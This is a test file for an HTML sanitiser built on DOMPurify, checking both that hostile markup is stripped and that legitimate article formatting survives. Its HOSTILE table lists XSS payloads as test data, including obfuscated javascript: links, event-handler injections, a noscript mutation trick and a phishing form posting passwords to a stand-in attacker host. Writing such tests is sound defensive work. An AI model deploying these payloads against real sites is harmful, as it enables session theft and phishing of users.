/*
 * Checks the HTML sanitiser from two sides: markup that must lose its active parts, and article
 * bodies that must keep their formatting. Results are mostly parsed back into elements and
 * inspected there, while a few checks compare the output text itself. The hostile samples run both
 * with and without a picture host, because the host decides whether a relative address is dropped
 * or resolved. The last group tests the style filter on its own, without DOMPurify.
 */
import { describe, expect, it } from 'vitest'
import { plainStyle, sanitizeHtml, type SanitizeOptions } from './sanitizeHtml'
import { CONTACTS, NOTICE, PASTED, RUBY } from './sanitizeHtml.articles'
import '@/kit/testing/domNodeName'

const PICTURE_HOST = 'http://127.0.0.1:4182/uploads/images/'

/** Parses the result the way `v-html` will, so checks look at elements, not at spelling. */
function parse(html: string, options?: SanitizeOptions): HTMLElement {
  // The box is never attached to the document; it serves only to have the browser's parser read
  // the output.
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html, options)
  return box
}

/**
 * Covers the descendants of `root` but not `root` itself, which is the test's own box.
 */
function everyAttribute(root: HTMLElement): Array<[string, string]> {
  return [...root.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a): [string, string] => [a.name, a.value]))
}

/**
 * Pairs of test name and markup. The samples are judged by one shared set of checks, so a new row
 * must leave no style, id or name attribute behind, not even a harmless one.
 */
const HOSTILE: Array<[string, string]> = [
  ['a script element', '<p>会费</p><script>alert(document.cookie)</script>'],
  ['a script hidden in upper case', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT><p>ok</p>'],
  ['a style element', '<style>body{display:none}</style><p>ok</p>'],
  ['an inline style that covers the app', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>'],
  ['an iframe', '<iframe src="https://evil.example/login"></iframe>'],
  ['a frameset', '<frameset><frame src="https://evil.example"></frameset>'],
  ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
  ['a phishing form', '<form action="https://evil.example/steal"><input name="password" type="password"><button>登录</button></form>'],
  ['an onerror picture', '<img src="x" onerror="alert(1)">'],
  ['an onclick paragraph', '<p onclick="alert(1)" onmouseover="alert(2)">点我</p>'],
  ['a javascript: link', '<a href="javascript:alert(1)">查看</a>'],
  ['a javascript: link with entities and blanks', '<a href="jav&#x09;ascript:alert(1)">查看</a><a href=" &#106;avascript:alert(1)">x</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['an svg with onload', '<svg onload="alert(1)"><circle r="5"/></svg>'],
  ['a math element with a link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['a base element', '<base href="https://evil.example/">'],
  ['a link element', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a template with a script', '<template><script>alert(1)</script></template>'],
  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['an id that clobbers a global', '<img name="cookie" id="location" src="https://img.example/a.png">'],
  ['a srcset with a script address', '<img srcset="javascript:alert(1) 1x" src="https://img.example/a.png">'],
  ['a relative address', '<a href="/jxjy_pages/user/user">x</a><img src="../uploads/a.png">'],
]

describe.each<[string, SanitizeOptions]>([
  ['without a picture host', {}],
  ['with a picture host to resolve against', { base: PICTURE_HOST }],
])('sanitizeHtml on hostile input, %s', (_label, options) => {
  it.each(HOSTILE)('removes %s', (_name, html) => {
    const root = parse(html, options)
    expect(root.querySelector('script, style, iframe, frame, frameset, object, embed, form, input, button, svg, math, meta, base, link, template, noscript')).toBeNull()
    for (const [name, value] of everyAttribute(root)) {
      expect(name).not.toMatch(/^on/i)
      // A style attribute as such is allowed by the sanitiser, but no declaration in these samples
      // is on its list, and an attribute with nothing left is removed whole.
      expect(['style', 'id', 'name', 'srcset', 'action']).not.toContain(name)
      if (name === 'href' || name === 'src') expect(value).toMatch(/^https?:\/\//)
    }
    // Looks at the raw output as well, since the element checks above would not notice such an
    // address left in text.
    expect(sanitizeHtml(html, options)).not.toMatch(/javascript:|vbscript:|data:/i)
  })
})

describe('sanitizeHtml', () => {

  // Called without options: absolute http(s) addresses need no picture host to survive.
  it('keeps an article with headings, lists, a table, a picture and a web link', () => {
    const article = `<h3>一、学时要求</h3><p>公需科目<strong>不少于30学时</strong>，<em>专业科目</em>不少于60学时。</p>
<ul><li>在线选课</li><li>完成考试</li></ul><ol start="2"><li>查看证明</li></ol>
<table border="1" cellpadding="6"><tr><th>科目</th><th>学时</th></tr><tr><td colspan="2">合计90</td></tr></table>
<p><img src="https://img.example/uploads/images/20250318/6f1d2c8a.jpg" alt="大会现场" width="300"></p>
<p><a href="https://www.example.org/notice/2025">通知原文</a></p>`
    const root = parse(article)
    expect(root.querySelector('h3')?.textContent).toBe('一、学时要求')
    expect(root.querySelector('strong')?.textContent).toBe('不少于30学时')
    expect(root.querySelectorAll('li')).toHaveLength(3)
    expect(root.querySelector('ol')?.getAttribute('start')).toBe('2')
    expect(root.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect(root.querySelector('table')?.getAttribute('border')).toBe('1')
    const img = root.querySelector('img')
    expect(img?.getAttribute('src')).toBe('https://img.example/uploads/images/20250318/6f1d2c8a.jpg')
    expect(img?.getAttribute('alt')).toBe('大会现场')
    const link = root.querySelector('a')
    expect(link?.getAttribute('href')).toBe('https://www.example.org/notice/2025')
    // Neither `target` nor `rel` is in the article; the sanitiser's hook adds both to links with
    // an http(s) address.
    expect(link?.getAttribute('target')).toBe('_blank')
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer')
  })

  // `form` and `label` are not on the tag list, yet DOMPurify by default keeps the content of most
  // tags it removes, so 姓名 stays in front of 正文.
  it('keeps the text of elements it drops', () => {
    expect(parse('<form><label>姓名</label></form><p onclick="x()">正文</p>').textContent).toBe('姓名正文')
  })

  it('keeps plain http addresses', () => {
    expect(parse('<img src="http://127.0.0.1:4182/uploads/images/a.jpg">').querySelector('img')?.getAttribute('src'))
      .toBe('http://127.0.0.1:4182/uploads/images/a.jpg')
  })

  // Non-text and empty input returns before DOMPurify is involved; the object row shows that
  // nothing is converted to text first.
  it.each([[undefined], [null], [''], [42], [{ html: '<p>x</p>' }]])('gives "" for %j', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })

  it('drops relative addresses when no picture host is named', () => {
    const root = parse(CONTACTS)
    // Only the `src` goes; the `img` element itself stays, so its `alt` text can still be shown.
    expect(root.querySelector('img')?.hasAttribute('src')).toBe(false)
  })
})

describe('sanitizeHtml on what articles legitimately hold', () => {
  const options = { base: PICTURE_HOST }

  it('keeps a right-aligned signature, an indented line, coloured emphasis and a root-relative picture', () => {
    const root = parse(NOTICE, options)
    const paragraphs = [...root.querySelectorAll('p')]
    // The trailing semicolons of the source are gone because `plainStyle` splits on ";" and joins
    // the kept declarations with "; ".
    expect(paragraphs.map((p) => p.getAttribute('style'))).toEqual([
      'text-indent: 2em', 'text-indent: 2em', 'text-align: center', 'text-align: right', 'text-align: right',
    ])
    expect(root.querySelector('span')?.getAttribute('style')).toBe('color: #ff0000; font-weight: bold')
    expect(root.querySelector('img')?.getAttribute('src')).toBe('http://127.0.0.1:4182/uploads/images/20250301/notice-1.jpg')
  })

  it('keeps mail, phone and in-page links as they are, and resolves a bare and a scheme-relative address', () => {
    const root = parse(CONTACTS, options)
    // Reads `target` along with `href`, because only http(s) links are sent to a new window; mail,
    // phone and in-page links must keep `null`.
    const links = [...root.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.getAttribute('target')])
    expect(links).toEqual([
      ['mailto:jxjy@orvane.example', null],
      ['tel:010-58881234', null],
      ['#rules', null],
      ['http://www.orvane.example/notice/2025/12', '_blank'],
    ])
    // The stored address has no leading slash, but it resolves against the host's root just like a
    // root-relative one. The scheme-relative link above takes `http:` from the same root.
    expect(root.querySelector('img')?.getAttribute('src')).toBe('http://127.0.0.1:4182/uploads/images/20250301/qrcode.png')
  })

  it('keeps ruby readings and text styles', () => {
    const root = parse(RUBY, options)
    expect([...root.querySelectorAll('rt')].map((rt) => rt.textContent)).toEqual(['kuài', 'jì'])
    // Two readings, each with an opening and a closing bracket for browsers that do not render
    // ruby.
    expect(root.querySelectorAll('rp')).toHaveLength(4)
    expect(root.querySelector('span')?.getAttribute('style')).toBe('background-color: rgb(255, 255, 0); font-style: italic; text-decoration: underline')
  })

  it('keeps the text styles of pasted markup and drops layout, positions, pictures in styles and hidden text', () => {
    const root = parse(PASTED, options)
    const [first, layer, hint] = [...root.children]
    // Two of seven declarations remain; margin, padding, font-family, position and line-height are
    // not on the list.
    expect(first.getAttribute('style')).toBe('text-align: justify; color: rgb(51, 51, 51)')
    // No declaration of the fixed layer survives, so the attribute disappears, while the `div` and
    // its text stay in the normal flow.
    expect(layer.hasAttribute('style')).toBe(false)
    expect(layer.textContent).toBe('广告')
    // `text-indent` is a permitted property, but its pattern accepts no minus sign, so -9999px
    // cannot push the text off the screen.
    expect(hint.getAttribute('style')).toBe('color: red')
  })

  // `sanitizeHtml` repeats its passes until the output equals the input, so a second call must
  // stop at its first pass. A hook that rewrote a value differently each time would end in ""
  // instead.
  it('reads the same when sanitised again', () => {
    for (const body of [NOTICE, CONTACTS, RUBY, PASTED]) {
      const once = sanitizeHtml(body, options)
      expect(sanitizeHtml(once, options)).toBe(once)
    }
  })
})

describe('plainStyle', () => {
  // Values must match their pattern from start to end, so `!important`, brackets of
  // `expression(…)` and the backslash in `r\65 d` each cost the whole declaration. Names are
  // lower-cased but values keep their case, hence `Center`. Repeated properties are judged one by
  // one, and `constructor` finds nothing because only the table's own keys count.
  it.each([
    ['text-align: right', 'text-align: right'],
    ['TEXT-ALIGN:Center;', 'text-align: Center'],
    ['color: #333; position: absolute', 'color: #333'],
    ['color: expression(alert(1))', ''],
    ['color: red !important', ''],
    ['background-color: url(https://evil.example/a.png)', ''],
    ['font-weight: 700; font-size: 99px', 'font-weight: 700'],
    ['text-indent: 2em; text-indent: -9999px', 'text-indent: 2em'],
    ['color: r\\65 d', ''],
    ['constructor: x; __proto__: y', ''],
  ])('%j keeps %j', (style, kept) => {
    expect(plainStyle(style)).toBe(kept)
  })
})
